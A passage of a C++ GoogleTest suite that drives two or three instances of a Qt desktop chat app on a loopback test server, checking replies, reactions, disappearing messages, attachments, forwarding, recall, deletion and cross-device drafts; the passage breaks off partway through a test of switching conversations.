// The chat panel between two (or three) complete Apps on the loopback test server: what A does
// with the mouse, the keyboard and the slash commands reaches B; drafts follow the user between
// conversations and devices; the timeline's unread divider, jump button and quote jumps; the
// actions, selection and forwarding; the header's calls and dialogs.
#include <QAccessible>
#include <QFile>
#include <QFileInfo>
#include <QAudioDevice>
#include <QMediaDevices>
#include <QtEndian>
#include <cmath>
#include <QClipboard>
#include <QGuiApplication>
#include <QMenu>
#include <QPlainTextEdit>
#include <QAbstractButton>
#include <QPushButton>
#include <QScrollBar>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <gtest/gtest.h>

#include "app_root_harness.h"
#include "brenvoly_ui/chat/chat_commands.h"
#include "brenvoly_ui/chat/chat_timeline_view.h"
#include "brenvoly_ui/chat/selection_app_bar.h"
#include "brenvoly_ui/chat/chat_icon_button.h"
#include "brenvoly_ui/common/modal_overlay.h"
#include "brenvoly_ui/common/snackbar.h"
#include "brenvoly_ui/timeline/scroll_to_bottom_button.h"
#include "chat_panel_fakes.h"
#include "desktop/platform/audio_player.h"
#include "desktop/services/conversation_flags_service.h"
#include "desktop/services/webrtc_service.h"
#include "desktop/tests/fake_audio_recorder.h"
#include "desktop/tests/fake_webrtc_platform.h"
#include "desktop/ui/call_screen.h"
#include "desktop/ui/chat_panel.h"
#include "desktop/ui/chat_panel_header.h"
#include "desktop/ui/forward_dialog.h"
#include "desktop/ui/main_screen.h"
#include "desktop/ui/server_voice_player.h"
#include "shared/models/jid.h"
#include "shared/util/async.h"
#include "shared/util/bounded_text.h"
#include "shared/util/json_util.h"
#include "support/media_samples.h"
#include "support/task_wait.h"
#include "support/ui/layout_rules.h"
#include "support/wait_until.h"

namespace brenvoly::testing {
namespace {

// Conversations and senders are compared by these normalised forms. Helpers such as lastFrom()
// normalise a message's sender before comparing, so an address passed to them has to be normalised
// too.
const QString kAlice = normalizeJid(QStringLiteral("alice"));
const QString kBob = normalizeJid(QStringLiteral("bob"));
const QString kCarol = normalizeJid(QStringLiteral("carol"));

// The App's own audio players (Qt's, on the default output device), kept in view so a test can
// tell whether one plays.
class WatchedAudioPlayers : public AudioPlayerFactory {
public:
    // The caller owns the player. The factory keeps only a QPointer, which turns null when the
    // player is destroyed, so code that walks `players` has to check each entry before it uses it.
    std::unique_ptr<AudioPlayer> createPlayer(const QString& playerId) override {
        auto player = std::make_unique<QtAudioPlayer>(playerId);
        players.append(player.get());
        return player;
    }
    QList<QPointer<QtAudioPlayer>> players;
};

// Five seconds of a quiet 440 Hz tone as a 16-bit mono WAV file.
QByteArray toneWav() {
    // Each sample takes 2 bytes, so five seconds need rate * 2 * 5 bytes, and sample i is written
    // at byte 2 * i in little-endian order, as WAV expects. The amplitude of 800 out of 32767 is
    // about 2.4 percent of full scale, which keeps the tone quiet.
    constexpr int rate = kSampleWavRate;
    QByteArray pcm(rate * 2 * 5, '\0');
    for (int i = 0; i < rate * 5; ++i) {
        const auto sample = static_cast<qint16>(800 * std::sin(2 * M_PI * 440 * i / rate));
        qToLittleEndian<qint16>(sample, pcm.data() + 2 * i);
    }
    return wavOf(1, 1, 16, pcm);
}

// The platform doubles of one App.
struct Doubles {
    // The doubles are held by shared_ptr, so a copy of this struct refers to the same objects. A
    // test can therefore queue files or read recorded calls after the App has started, and the App
    // sees the same queue.
    std::shared_ptr<FakeFilePicker> files = std::make_shared<FakeFilePicker>();
    std::shared_ptr<FakeUrlLauncher> urls = std::make_shared<FakeUrlLauncher>();
    std::shared_ptr<FakeAudioRecorder> recorder = std::make_shared<FakeAudioRecorder>();
    std::shared_ptr<FakeMicrophonePermission> microphone = std::make_shared<FakeMicrophonePermission>();
    std::shared_ptr<FakeWebRtcPlatform> webrtc = std::make_shared<FakeWebRtcPlatform>();
    std::shared_ptr<WatchedAudioPlayers> audio = std::make_shared<WatchedAudioPlayers>();
    // Added to the system clock of the undo-send window.
    std::shared_ptr<qint64> recallSkewMs = std::make_shared<qint64>(0);

    AppRoot::Customize customize() const {
        AppRoot::Customize c;
        // The plugin hook captures a copy of the struct, not a pointer to it. The App keeps the
        // doubles alive on its own, so a Doubles that is local to a test may go out of scope
        // before the App does.
        c.plugins = [d = *this](AppView& view) {
            view.registrarFor(QStringLiteral("file_selector")).provide<FilePicker>(d.files);
            view.registrarFor(QStringLiteral("url_launcher")).provide<UrlLauncher>(d.urls);
            // The recorder and the microphone permission are two interfaces provided under one
            // plugin name, hence one registrar used twice.
            PluginRegistrar audio = view.registrarFor(QStringLiteral("audio_recorder"));
            audio.provide<AudioRecorder>(d.recorder);
            audio.provide<MicrophonePermission>(d.microphone);
            view.registrarFor(QStringLiteral("webrtc")).provide<WebRtcPlatform>(d.webrtc);
            view.registrarFor(QStringLiteral("audio_players")).provide<AudioPlayerFactory>(d.audio);
        };
        // The clock reads the skew through the shared pointer on every call, so a test can move
        // the time after the App has started. With *skew at 31000 the App sees a time 31 seconds
        // ahead of the system's, without any waiting.
        c.options = [skew = recallSkewMs](AppOptions& o) {
            o.recallClock = [skew] { return QDateTime::currentDateTimeUtc().addMSecs(*skew); };
        };
        return c;
    }
};

// Answers a null string when the message has no metadata, the metadata is no object or the key is
// absent. A string value comes back as plain text and anything else as its JSON form, so a boolean
// true reads "true". A test for a non-empty result therefore means that the key is there with some
// value other than the empty string.
QString metaText(const Message& m, const char* key) {
    if (!m.metadata() || !m.metadata()->is_object() || !m.metadata()->contains(key)) return {};
    const Json& v = (*m.metadata())[key];
    return v.is_string() ? QString::fromStdString(v.get<std::string>()) : QString::fromStdString(v.dump());
}

// Every test begins with two running Apps, Alice's in `a` and Bob's in `b`, logged in to the same
// server. The static helpers take the App or panel they act on, so they serve either side and any
// further App that a test starts. Most of them wait by running the event loop, because messages,
// dialogs and page changes arrive asynchronously.
class ChatPanelTest : public ::testing::Test {
protected:
    // The accounts must exist before start() logs in through the login screen. Carol gets an
    // account but no App here, so she can be written to or called without anyone answering on her
    // side.
    void SetUp() override {
        for (const char* user : {"alice", "bob", "carol"}) {
            env.server.addAccount(QString::fromLatin1(user), QStringLiteral("pw-") + QString::fromLatin1(user));
        }
        a = start(QStringLiteral("a"), QStringLiteral("alice"), da);
        b = start(QStringLiteral("b"), QStringLiteral("bob"), db);
    }

    // `withPassword`: the keychain also holds the user's password, which the App then takes for the
    // history and draft keys instead of the one typed at the login.
    std::unique_ptr<AppRoot> start(const QString& folder, const QString& user, const Doubles& doubles,
                                   bool withPassword = false) {
        // Each App gets its own folder below the temporary directory, so two Apps of one user
        // share nothing on disk and can only learn of each other's data through the server.
        auto root = std::make_unique<AppRoot>(env, dir.path() + QLatin1Char('/') + folder, doubles.customize());
        EXPECT_TRUE(root->waitReady());
        // The entry has to be written between waitReady() and the login, as the login is where the
        // App takes the password for its keys. QString::arg() replaces both occurrences of %1, so
        // for alice the entry names the user alice with the password pw-alice, the same one that
        // is typed at the login.
        if (withPassword) {
            waitTask(root->keychain().write(QStringLiteral("user_credentials"),
                                        QStringLiteral("{\"username\":\"%1\",\"password\":\"pw-%1\"}").arg(user).toUtf8()));
        }
        // The checks here are EXPECT, not ASSERT, because ASSERT can only be used in functions
        // that return void. After a failed login the function goes on and still returns the root,
        // so the first failure reported is the one to look at.
        EXPECT_TRUE(root->loginThroughScreen(user, QStringLiteral("pw-") + user));
        EXPECT_TRUE(root->waitLoginSetUp(user, 60000));
        EXPECT_TRUE(waitUntil([&root] { return root->screen<MainScreen>() != nullptr; }));
        return root;
    }

    // The result is null while another page, such as the call screen, is shown. panel() and open()
    // dereference it without a check, so a test that left the main screen has to wait for its
    // return before it calls them.
    static MainScreen* main(AppRoot& r) { return r.screen<MainScreen>(); }
    static ChatPanel* panel(AppRoot& r) { return main(r)->chatPanel(); }

    // Selects the conversation as the main screen does and returns once the panel shows that peer.
    // Tests keep the pointer from an earlier open() and go on using it after a switch, so they
    // rely on the panel object surviving a change of conversation.
    static ChatPanel* open(AppRoot& r, const QString& jid) {
        main(r)->_selectChat(jid);
        EXPECT_TRUE(waitUntil([&r, jid] { return panel(r)->peer() == jid && panel(r)->isVisible(); }));
        QCoreApplication::processEvents();
        return panel(r);
    }

    // Types `text` into the composer and presses Enter.
    // Types and presses Enter; the composer has its answer (the message was kept or not) on return.
    static void typeAndSend(ChatPanel* p, const QString& text) {
        // keyClicks() types into the field as it stands and does not clear it first. Text already
        // in the composer, such as a restored draft, would be sent together with `text`, so
        // callers start from an empty field. Nothing here checks that a message was sent: a slash
        // command passes through the same way.
        QPlainTextEdit* field = p->composer()->textField();
        field->setFocus();
        QTest::keyClicks(field, text);
        QTest::keyClick(field, Qt::Key_Return);
        EXPECT_TRUE(waitUntil([p] { return !p->composer()->isSending(); }));
    }

    // Walks the conversation from its end and returns the first message whose normalised sender
    // matches, so messages of the other side in between are skipped. It gives none when the sender
    // has no message there.
    static std::optional<Message> lastFrom(AppRoot& r, const QString& peer, const QString& sender) {
        const QList<Message> list = r.chat().getMessagesForConversation(peer);
        for (auto it = list.crbegin(); it != list.crend(); ++it) {
            if (normalizeJid(it->fromJid()) == sender) return *it;
        }
        return std::nullopt;
    }

    // Sends `bytes` from A's open panel `pa` as a voice message of `seconds` and waits until it is
    // B's latest message from A, an audio one other than `before`; answers it as B shows it, none
    // when it does not come.
    std::optional<Message> voiceArrivingAtB(ChatPanel* pa, const QByteArray& bytes, int seconds,
                                            const QString& before = {}) {
        pa->_handleSendVoice(bytes, seconds);
        // Without `before`, a second voice message could not be told from the first: the earlier
        // one stays B's latest until the new one arrives, and the wait would end at once with the
        // wrong message. With the default empty id, the first audio message that arrives is
        // accepted.
        const auto arrived = [this, &before] {
            const auto m = lastFrom(*b, kAlice, kAlice);
            return m && m->id() != before && m->forDisplay().type() == MessageType::audio;
        };
        // A timeout is answered with none and records no failure here, so the caller has to assert
        // on the result before it dereferences it.
        if (!waitUntil(arrived)) return std::nullopt;
        return lastFrom(*b, kAlice, kAlice)->forDisplay();
    }

    // Matches the whole text, so "Zeile 3" does not find "Zeile 39", and returns the first match,
    // so a test should use each text once in a conversation. The message comes back as stored, not
    // in its display form. That is why callers apply forDisplay() again before they read such
    // things as the reply id.
    static std::optional<Message> findBody(AppRoot& r, const QString& peer, const QString& text) {
        for (const Message& m : r.chat().getMessagesForConversation(peer)) {
            const Message shown = m.forDisplay();
            if (shown.body() == text || (m.isVapor() && m.vaporDisplayText() == text)) return m;
        }
        return std::nullopt;
    }

    // Searches the overlays open in this App's window and takes the first button with exactly this
    // label. If two open overlays had the same label, the choice between them would depend on
    // their order, so tests wait until an overlay has gone before they open the next.
    static QAbstractButton* overlayButton(AppRoot& r, const QString& text) {
        for (ui::ModalOverlay* o : ui::ModalOverlay::openOverlays(&r.window())) {
            for (QAbstractButton* b : o->findChildren<QAbstractButton*>()) {
                if (b->text() == text) return b;
            }
        }
        return nullptr;
    }
    static bool clickOverlayButton(AppRoot& r, const QString& text) {
        // The overlay may open some event loop turns after the click that asks for it, so the
        // button is waited for. It is then looked up again instead of being carried out of the
        // wait; no events run in between, so the second lookup finds it too.
        if (!waitUntil([&r, text] { return overlayButton(r, text) != nullptr; })) return false;
        overlayButton(r, text)->click();
        return true;
    }
    // Empty when no snackbar is shown, so comparing with an expected notice also fails if there
    // was none at all.
    static QString snackbarText(AppRoot& r) {
        ui::Snackbar* s = ui::Snackbar::current(&r.window());
        return s ? s->text() : QString();
    }

    // The centre of a message's bubble in the timeline's viewport.
    static QPoint bubbleCentre(ChatPanel* p, const QString& id) {
        // The order matters: the row's rectangle is in viewport coordinates and moves with the
        // scroll position, so the message is scrolled into view first. The bubble's rectangle is
        // relative to its row, hence the addition of the row's top left corner. The point holds
        // only until the next scroll, so it is computed anew for each click.
        ChatTimelineView* view = p->timeline();
        const int row = view->rowOfMessage(id);
        EXPECT_GE(row, 0);
        view->scrollToMessage(id);
        const QRect rect = view->rowRect(row);
        return (rect.topLeft() + view->bubbleAt(row)->bubbleRect().center()).toPoint();
    }

    // The button stays down while the wait runs the event loop, which lets the shortened timer of
    // 20 ms fire. Releasing before the overlay has opened would make this an ordinary click. A
    // sheet that never opens is not reported here; it shows up in the clickOverlayButton() that
    // follows.
    static void longPress(ChatPanel* p, const QString& id) {
        ChatTimelineView* view = p->timeline();
        view->setLongPressMs(20);
        const QPoint at = bubbleCentre(p, id);
        QTest::mousePress(view->viewport(), Qt::LeftButton, {}, at);
        waitUntil([p] { return !ui::ModalOverlay::openOverlays(p->window()).isEmpty(); });
        QTest::mouseRelease(view->viewport(), Qt::LeftButton, {}, at);
    }

    // Sends the context menu event straight to the viewport, with the same point in local and
    // global coordinates. Menus from earlier right clicks may still be children of the panel, so
    // only a visible one counts. The answer is null when none appears within three seconds.
    static QMenu* rightClick(ChatPanel* p, const QString& id) {
        ChatTimelineView* view = p->timeline();
        const QPoint at = bubbleCentre(p, id);
        QContextMenuEvent event(QContextMenuEvent::Mouse, at, view->viewport()->mapToGlobal(at));
        QCoreApplication::sendEvent(view->viewport(), &event);
        QMenu* menu = nullptr;
        waitUntil([p, &menu] {
            for (QMenu* m : p->findChildren<QMenu*>(QStringLiteral("messageContextMenu"))) {
                if (m->isVisible()) menu = m;
            }
            return menu != nullptr;
        }, 3000);
        return menu;
    }
    // Triggering an action from code runs its effect but leaves the popup open, so the menu is
    // closed by hand. The menu must not be null. An unknown label is recorded as a failure and
    // nothing is triggered.
    static void chooseMenuEntry(QMenu* menu, const QString& label) {
        for (QAction* a : menu->actions()) {
            if (a->text() == label) {
                a->trigger();
                menu->close();
                return;
            }
        }
        ADD_FAILURE() << "no menu entry " << label.toStdString();
    }

    // Members are destroyed in reverse order, so the Apps go before the server environment and the
    // temporary folder that they use. Declaring an App above `env` or `dir` would turn that round.
    QTemporaryDir dir;
    AppServerEnv env;
    Doubles da;
    Doubles db;
    std::unique_ptr<AppRoot> a;
    std::unique_ptr<AppRoot> b;
};

// The reply is made on B's side from B's copy of the message and then checked in A's store against
// that copy's id. This works because a message has the same id on both sides.
TEST_F(ChatPanelTest, TextWithEnterThenAReplyAndAReactionThroughTheActions) {
    ChatPanel* pa = open(*a, kBob);
    typeAndSend(pa, QStringLiteral("Hallo Bob"));
    EXPECT_TRUE(pa->composer()->text().isEmpty());
    ASSERT_TRUE(waitUntil([this] { return findBody(*b, kAlice, QStringLiteral("Hallo Bob")).has_value(); }));

    ChatPanel* pb = open(*b, kAlice);
    const Message hallo = *findBody(*b, kAlice, QStringLiteral("Hallo Bob"));
    // The store can hold a message before the timeline has a row for it, and longPress() needs the
    // row. The same wait stands in other tests before they click on a message.
    ASSERT_TRUE(waitUntil([pb, hallo] { return pb->timeline()->rowOfMessage(hallo.id()) >= 0; }));

    // A long press opens the actions sheet; "Antworten" makes the message the reply target.
    longPress(pb, hallo.id());
    ASSERT_TRUE(clickOverlayButton(*b, QStringLiteral("Antworten")));
    ASSERT_TRUE(waitUntil([pb] { return pb->replyTarget().has_value(); }));
    EXPECT_EQ(pb->replyTarget()->id(), hallo.id());
    typeAndSend(pb, QStringLiteral("Hallo zurueck"));
    // Sending uses the reply target up; otherwise the next message would quote the same one again.
    EXPECT_FALSE(pb->replyTarget().has_value());
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("Hallo zurueck")).has_value(); }));
    const Message reply = *findBody(*a, kBob, QStringLiteral("Hallo zurueck"));
    ASSERT_TRUE(reply.forDisplay().replyToId().has_value());
    EXPECT_EQ(*reply.forDisplay().replyToId(), hallo.id());

    // "Reaktion" opens the picker; the zap reaches A's message.
    longPress(pb, hallo.id());
    ASSERT_TRUE(clickOverlayButton(*b, QStringLiteral("Reaktion")));
    ASSERT_TRUE(clickOverlayButton(*b, SignalReaction(SignalReaction::zap).emoji()));
    // The message is fetched again in every round of the wait, because findBody() returns a copy
    // and a copy taken earlier would not gain the reaction.
    ASSERT_TRUE(waitUntil([this, hallo] {
        const auto m = findBody(*a, kBob, QStringLiteral("Hallo Bob"));
        return m && m->reactions().values().contains(SignalReaction(SignalReaction::zap).emoji());
    }));
}

TEST_F(ChatPanelTest, AVaporMessageDissolvesOnBsScreenAfterItsLifetime) {
    ChatPanel* pa = open(*a, kBob);
    pa->composer()->vaporToggle()->click();
    ASSERT_TRUE(pa->vaporMode());
    // The toggle starts with a lifetime of 60 seconds. The same number has to reach B with the
    // message, which is checked further down.
    ASSERT_EQ(pa->vaporTimer()->seconds(), 60);
    typeAndSend(pa, QStringLiteral("Geheim"));
    // Vapor mode holds for one message: sending switches it off, so the next text would be an
    // ordinary one.
    EXPECT_FALSE(pa->vaporMode());
    ASSERT_TRUE(waitUntil([this] { return findBody(*b, kAlice, QStringLiteral("Geheim")).has_value(); }));
    const Message vapor = *findBody(*b, kAlice, QStringLiteral("Geheim"));
    EXPECT_TRUE(vapor.isVapor());
    EXPECT_EQ(vapor.vaporTimerSeconds(), 60);

    // B's timeline counts the lifetime down with a fast ticker: one tick stands for a second.
    ChatPanel* pb = open(*b, kAlice);
    // With a tick every 5 ms, the 60 ticks of this message's lifetime take about 0.3 seconds, so
    // the test can wait for its end.
    pb->timeline()->setTickInterval(5);
    ASSERT_TRUE(waitUntil([pb, vapor] { return pb->timeline()->rowOfMessage(vapor.id()) >= 0; }));
    pb->timeline()->viewport()->repaint();
    ASSERT_TRUE(waitUntil([pb, vapor] {
        // The view state can be null for a message that the timeline keeps no state for, so it is
        // checked before `expired` is read.
        const BubbleViewState* s = pb->timeline()->viewStateOf(vapor.id());
        return s && s->expired;
    }));
}

TEST_F(ChatPanelTest, ImageFileAndVoiceMessagesArriveWithTheirKinds) {
    ChatPanel* pa = open(*a, kBob);
    // A PNG named like a JPEG goes out with its real type.
    da.files->next.push_back(PickedFile{QStringLiteral("ostsee.jpg"), pngOf(8, 6, Qt::darkCyan)});
    // The three pick methods of the fake draw on one queue, whatever kind is asked for. The image
    // therefore has to be queued before the text file, because _pickImage() is called first. After
    // these two the queue is empty, which is what makes the later video pick a cancelled one.
    da.files->next.push_back(PickedFile{QStringLiteral("notizen.txt"), QByteArrayLiteral("Einkauf: Brot")});
    waitTask(pa->_pickImage());
    ASSERT_TRUE(waitUntil([this] {
        const auto m = lastFrom(*b, kAlice, kAlice);
        return m && m->forDisplay().type() == MessageType::image;
    }));
    // The expected type contradicts the name "ostsee.jpg", so it can only have come from the
    // bytes.
    EXPECT_EQ(metaText(lastFrom(*b, kAlice, kAlice)->forDisplay(), "fileType"), QStringLiteral("image/png"));

    waitTask(pa->_pickFile());
    ASSERT_TRUE(waitUntil([this] {
        const auto m = lastFrom(*b, kAlice, kAlice);
        return m && m->forDisplay().type() == MessageType::file;
    }));
    EXPECT_EQ(metaText(lastFrom(*b, kAlice, kAlice)->forDisplay(), "fileName"), QStringLiteral("notizen.txt"));

    // A cancelled pick sends nothing.
    const qsizetype before = b->chat().getMessagesForConversation(kAlice).size();
    waitTask(pa->_pickVideo());
    // Shows that the picker really was asked; without this, a pick that did nothing at all would
    // also pass for a cancelled one.
    EXPECT_EQ(da.files->calls.last(), QStringLiteral("video"));

    // The voice message: the mic button records (fake recorder), the stop button sends.
    ChatComposer* composer = pa->composer();
    // With an empty composer the send button is the microphone button. Text left in the field
    // would make this click send it instead of starting a recording.
    composer->sendButton()->click();
    ASSERT_TRUE(waitUntil([composer] { return composer->isRecording(); }));
    composer->stopButton()->click();
    ASSERT_TRUE(waitUntil([this] {
        const auto m = lastFrom(*b, kAlice, kAlice);
        return m && m->forDisplay().type() == MessageType::audio;
    }));
    // Exactly one message more than before the cancelled video pick: the voice message. Had the
    // cancelled pick sent something, the count would be off by one here.
    EXPECT_EQ(b->chat().getMessagesForConversation(kAlice).size(), before + 1);
}

TEST_F(ChatPanelTest, ThreeSelectedMessagesAreForwardedToAThirdConversation) {
    // A third conversation exists on A's side.
    waitTask(a->chat().sendMessage(kCarol, QStringLiteral("Hi Carol")));
    // The texts are sent one after another, so the arrival of the last stands for all four. "vier"
    // is left unselected on purpose and must not turn up among the forwarded ones.
    for (const char* text : {"eins", "zwei", "drei", "vier"}) {
        waitTask(b->chat().sendMessage(kAlice, QString::fromLatin1(text)));
    }
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("vier")).has_value(); }));
    ChatPanel* pa = open(*a, kBob);
    const QString eins = findBody(*a, kBob, QStringLiteral("eins"))->id();
    const QString zwei = findBody(*a, kBob, QStringLiteral("zwei"))->id();
    const QString drei = findBody(*a, kBob, QStringLiteral("drei"))->id();

    // "Auswählen" in the context menu starts the selection; clicks add to it (in any order).
    chooseMenuEntry(rightClick(pa, drei), QStringLiteral("Auswählen"));
    ASSERT_TRUE(waitUntil([pa] { return pa->selection().length() == 1; }));
    // The click point is computed per message, since bubbleCentre() scrolls and an earlier point
    // may no longer lie on its bubble.
    QTest::mouseClick(pa->timeline()->viewport(), Qt::LeftButton, {}, bubbleCentre(pa, eins));
    QTest::mouseClick(pa->timeline()->viewport(), Qt::LeftButton, {}, bubbleCentre(pa, zwei));
    ASSERT_EQ(pa->selection().length(), 3);
    EXPECT_TRUE(pa->selectionBar()->isVisible());
    // Peer messages cannot be deleted; three can be forwarded.
    EXPECT_FALSE(pa->selectionBar()->deleteButton()->isEnabled());
    ASSERT_TRUE(pa->selectionBar()->forwardButton()->isEnabled());

    // Carol's conversation already holds "Hi Carol", so the new messages are counted and read from
    // this offset on.
    const qsizetype carolBefore = a->chat().getMessagesForConversation(kCarol).size();
    pa->selectionBar()->forwardButton()->click();
    ForwardDialog* dialog = nullptr;
    ASSERT_TRUE(waitUntil([this, &dialog] {
        // The dialog is looked for in the whole window and has to be visible, because it is opened
        // asynchronously after the click.
        dialog = a->window().findChild<ForwardDialog*>();
        return dialog && dialog->isVisible();
    }));
    // The open conversation is never offered; "WEITERLEITEN" waits for a choice.
    EXPECT_FALSE(dialog->targets().contains(kBob));
    EXPECT_FALSE(dialog->forwardButton()->isEnabled());
    // A search without a match shows the empty label, and then "car" narrows the list to Carol
    // alone. That is asserted before the click, which goes to the first item of the list whatever
    // it is.
    dialog->searchField()->setText(QStringLiteral("niemand"));
    EXPECT_TRUE(dialog->emptyLabel()->isVisible());
    dialog->searchField()->setText(QStringLiteral("car"));
    ASSERT_EQ(dialog->targets(), QStringList{kCarol});
    QListWidget* list = dialog->targetList();
    QTest::mouseClick(list->viewport(), Qt::LeftButton, {}, list->visualItemRect(list->item(0)).center());
    ASSERT_TRUE(dialog->forwardButton()->isEnabled());
    dialog->forwardButton()->click();

    ASSERT_TRUE(waitUntil([this, carolBefore] {
        return a->chat().getMessagesForConversation(kCarol).size() == carolBefore + 3;
    }));
    const QList<Message> carol = a->chat().getMessagesForConversation(kCarol);
    QStringList bodies;
    for (qsizetype i = carolBefore; i < carol.size(); ++i) {
        bodies << carol[i].body();
        // The helper turns a value of any JSON type into text, so this accepts whatever form the
        // mark has, as long as it is there.
        EXPECT_FALSE(metaText(carol[i], "forwarded").isEmpty());
    }
    // The messages were selected as drei, eins, zwei, but they are forwarded in the order of the
    // conversation.
    EXPECT_EQ(bodies, (QStringList{QStringLiteral("eins"), QStringLiteral("zwei"), QStringLiteral("drei")}));
    EXPECT_FALSE(pa->selection().isActive());
    EXPECT_EQ(snackbarText(*a), QStringLiteral("3 weitergeleitet"));
}

TEST_F(ChatPanelTest, RecallWithinTheWindowRemovesOnBothSidesAndAfterItIsRefused) {
    ChatPanel* pa = open(*a, kBob);
    typeAndSend(pa, QStringLiteral("Ups"));
    ASSERT_TRUE(waitUntil([this] { return findBody(*b, kAlice, QStringLiteral("Ups")).has_value(); }));
    // Recall is done by the sender, so this is A's copy of the message, the one its timeline
    // shows.
    const Message ups = *findBody(*a, kBob, QStringLiteral("Ups"));
    ASSERT_TRUE(waitUntil([pa, ups] { return pa->timeline()->rowOfMessage(ups.id()) >= 0; }));

    // The bubble's recall link.
    ChatTimelineView* view = pa->timeline();
    view->scrollToMessage(ups.id());
    const int row = view->rowOfMessage(ups.id());
    // The link is painted by the bubble and is no widget of its own. Its rectangle is relative to
    // the row, so the click point is the row's corner in the viewport plus the centre of that
    // rectangle, taken after the scroll above.
    const MessageBubble* bubble = view->bubbleAt(row);
    ASSERT_TRUE(bubble->showsRecallLink());
    const QPoint link = (view->rowRect(row).topLeft() + bubble->recallRect().center()).toPoint();
    QTest::mouseClick(view->viewport(), Qt::LeftButton, {}, link);
    ASSERT_TRUE(waitUntil([this] { return !findBody(*a, kBob, QStringLiteral("Ups")).has_value(); }));
    ASSERT_TRUE(waitUntil([this] { return !findBody(*b, kAlice, QStringLiteral("Ups")).has_value(); }));
    EXPECT_EQ(snackbarText(*a), QStringLiteral("Nachricht zurückgeholt"));

    // 31 seconds later the window is closed: refused, and the message stays on both sides.
    typeAndSend(pa, QStringLiteral("Zu spaet"));
    ASSERT_TRUE(waitUntil([this] { return findBody(*b, kAlice, QStringLiteral("Zu spaet")).has_value(); }));
    *da.recallSkewMs = 31'000;
    // The handler is called directly, so the refusal checked is the handler's own and does not
    // depend on whether the bubble still shows its link. The skew was raised only after the
    // message had been sent, so its send time is the real one.
    waitTask(pa->_handleRecall(*findBody(*a, kBob, QStringLiteral("Zu spaet"))));
    EXPECT_EQ(snackbarText(*a), QStringLiteral("Zurückholen nicht möglich — die Nachricht bleibt zugestellt"));
    EXPECT_TRUE(findBody(*a, kBob, QStringLiteral("Zu spaet")).has_value());
    EXPECT_TRUE(findBody(*b, kAlice, QStringLiteral("Zu spaet")).has_value());
}

TEST_F(ChatPanelTest, DeleteFromTheContextMenuAsksNothingAndTellsTheServer) {
    ChatPanel* pa = open(*a, kBob);
    typeAndSend(pa, QStringLiteral("Weg damit"));
    ASSERT_TRUE(waitUntil([this] { return findBody(*b, kAlice, QStringLiteral("Weg damit")).has_value(); }));
    // The id is kept from before the deletion, because afterwards findBody() can no longer lead to
    // it. It is needed for the frame and for the row.
    const QString id = findBody(*a, kBob, QStringLiteral("Weg damit"))->id();
    ASSERT_TRUE(waitUntil([pa, id] { return pa->timeline()->rowOfMessage(id) >= 0; }));
    QMenu* menu = rightClick(pa, id);
    ASSERT_NE(menu, nullptr);
    QStringList labels;
    for (QAction* action : menu->actions()) labels << action->text();
    // The order of the entries is part of what is checked. These are the entries for the user's
    // own text message.
    EXPECT_EQ(labels, (QStringList{QStringLiteral("Antworten"), QStringLiteral("Kopieren"), QStringLiteral("Weiterleiten"),
                                   QStringLiteral("Auswählen"), QStringLiteral("Löschen")}));
    chooseMenuEntry(menu, QStringLiteral("Löschen"));
    ASSERT_TRUE(waitUntil([this] { return !findBody(*a, kBob, QStringLiteral("Weg damit")).has_value(); }));
    EXPECT_TRUE(ui::ModalOverlay::openOverlays(&a->window()).isEmpty());
    ASSERT_TRUE(waitUntil([this, id] {
        // Looks through the frames of this type that the server has received from Alice. A frame
        // without a message id reads as an empty string and simply does not match, instead of
        // throwing.
        for (const Json& f : env.server.receivedFrames(QStringLiteral("alice"), QStringLiteral("delete_message"))) {
            if (f["payload"].value("messageId", std::string()) == id.toStdString()) return true;
        }
        return false;
    }));
    EXPECT_TRUE(pa->timeline()->rowOfMessage(id) < 0);
}

TEST_F(ChatPanelTest, DraftsFollowTheUserBetweenConversationsAndDevices) {
    // The App from SetUp() logged in without a password in its keychain. It is replaced by one
    // started with `withPassword`, and the second device below is started the same way, so both
    // take the same password for the draft keys and the second can read what the first wrote.
    a.reset();
    Doubles d1;
    a = start(QStringLiteral("a1"), QStringLiteral("alice"), d1, true);
    ChatPanel* pa = open(*a, kBob);
    QTest::keyClicks(pa->composer()->textField(), QStringLiteral("Entwurf fuer Bob"));
    // Switching within the two seconds saves the draft at once; the next conversation starts empty.
    open(*a, kCarol);
    // The panel is the same object as before the switch, so this also shows that Bob's draft did
    // not stay in the field.
    EXPECT_TRUE(pa->composer()->text().isEmpty());
    ASSERT_TRUE(waitUntil([this] {
        const auto d = a->chat().entwurfFuer(kBob);
        return d && d->text == QStringLiteral("Entwurf fuer Bob");
    }));
    open(*a, kBob);
    ASSERT_TRUE(waitUntil([pa] { return pa->composer()->text() == QStringLiteral("Entwurf fuer Bob"); }));

    // A second device of the same user finds it in the same conversation.
    Doubles d2;
    // A folder of its own means that this App has no local copy of the draft and can only have got
    // it from the server.
    std::unique_ptr<AppRoot> a2 = start(QStringLiteral("a2"), QStringLiteral("alice"), d2, true);
    ASSERT_TRUE(waitUntil([&a2] {
        const auto d = a2->chat().entwurfFuer(kBob);
        return d && d->text == QStringLiteral("Entwurf fuer Bob");
    }));
    ChatPanel* p2 = open(*a2, kBob);
    ASSERT_TRUE(waitUntil([p2] { return p2->composer()->text() == QStringLiteral("Entwurf fuer Bob"); }));

    // Sending removes the draft.
    QTest::keyClick(pa->composer()->textField(), Qt::Key_Return);
    // Both forms count as removed: no draft at all, or one with an empty text.
    ASSERT_TRUE(waitUntil([this] {
        const auto d = a->chat().entwurfFuer(kBob);
        return !d || d->text.isEmpty();
    }));
}

TEST_F(ChatPanelTest, SwitchingConversationsResetsReplyTargetAndVaporMode) {
    waitTask(b->chat().sendMessage(kAlice, QStringLiteral("Frage an Alice")));
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("Frage an Alice")).has_value(); }));
    ChatPanel* pa = open(*a, kBob);
    pa->_handleReply(*findBody(*a, kBob, QStringLiteral("Frage an Alice")));
    pa->composer()->vaporToggle()->click();
    QTest::keyClicks(pa->composer()->textField(), QStringLiteral("nur fuer Bob"));
    // Without these two checks the test would also pass if the reply target and vapor mode had
    // never been set.
    ASSERT_TRUE(pa->replyTarget().has_value());
    ASSERT_TRUE(pa->vaporMode());

    open(*a, kCarol);
    // The panel's own state and what the composer shows are checked separately, because either
    // could be left over from Bob's conversation without the other.
    EXPECT_FALSE(pa->replyTarget().has_value());
